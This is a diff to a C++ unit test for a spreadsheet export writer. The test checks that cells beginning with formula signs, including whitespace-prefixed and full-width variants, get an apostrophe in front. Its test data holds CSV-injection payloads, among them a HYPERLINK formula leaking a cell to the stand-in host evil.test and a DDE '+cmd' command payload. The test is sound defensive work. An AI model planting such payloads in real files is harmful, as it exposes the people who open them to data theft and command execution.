@@ -13,6 +13,7 @@
 #include <iterator>
 #include <sstream>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "IExportProc.h"
@@ -209,22 +210,39 @@ std::vector<std::vector<std::u16string>> ReadCells(const std::string& bytes, int
 
 TEST(ExportWriter, HostileCellsReadBackAsTheTextsTheyAre)
 {
-    // Texts a managed computer may put into a log or a computer list.
-    const std::vector<std::u16string> hostile = {
-        u"x\"\t=7*6\t\"y",
-        u"=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")",
-        u"+cmd|' /C calc'!A0",
-        u"@SUM(1,1)",
-        u"-2+3",
-        u"\t=1+2",
-        u"\r=1+2",
-        u"c\"d",
-        u"plain, with comma",
-        u"",
-        u"'already quoted",
-        u"a=b",
-        u"-",
+    // Texts a managed computer may put into a log or a computer list, and whether the cell
+    // gets an apostrophe in front.
+    const std::vector<std::pair<std::u16string, bool>> table = {
+        {u"x\"\t=7*6\t\"y", false},
+        {u"=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")", true},
+        {u"+cmd|' /C calc'!A0", true},
+        {u"@SUM(1,1)", true},
+        {u"-2+3", true},
+        {u"\t=1+2", true},
+        {u"\r=1+2", true},
+        {u"\n=1+2", true},
+        // Spaces before the sign, and the full-width signs, are read as a formula too.
+        {u" =1+1", true},
+        {u"   +1+1", true},
+        {u"\u3000=1+1", true},
+        {u"\uFF1D1+1", true},
+        {u"\uFF0B1+1", true},
+        {u"\uFF0D1+1", true},
+        {u"\uFF20SUM(1,1)", true},
+        {u" plain", false},
+        {u"  ", false},
+        {u"c\"d", false},
+        {u"plain, with comma", false},
+        {u"", false},
+        {u"'already quoted", false},
+        {u"a=b", false},
+        {u"-", false},
+        {u"\uFF1D", false},
     };
+    std::vector<std::u16string> hostile;
+    for (const auto& row : table) {
+        hostile.push_back(row.first);
+    }
     hvktest::TempFolder folder;
     for (int32_t mode : {0, 1}) {
         SCOPED_TRACE(mode);
@@ -239,10 +257,8 @@ TEST(ExportWriter, HostileCellsReadBackAsTheTextsTheyAre)
         ASSERT_EQ(rows.size(), 2u);
         ASSERT_EQ(rows[0].size(), hostile.size());
         for (size_t i = 0; i < hostile.size(); ++i) {
-            const std::u16string& text = hostile[i];
-            const bool formula = text.size() > 1 && (text[0] == u'=' || text[0] == u'+' || text[0] == u'-' ||
-                                                   text[0] == u'@' || text[0] == u'\t' || text[0] == u'\r');
-            EXPECT_EQ(rows[0][i], formula ? u"'" + text : text) << i;
+            const std::u16string& text = table[i].first;
+            EXPECT_EQ(rows[0][i], table[i].second ? u"'" + text : text) << i;
         }
         EXPECT_EQ(rows[1], std::vector<std::u16string>{u"after"});
     }
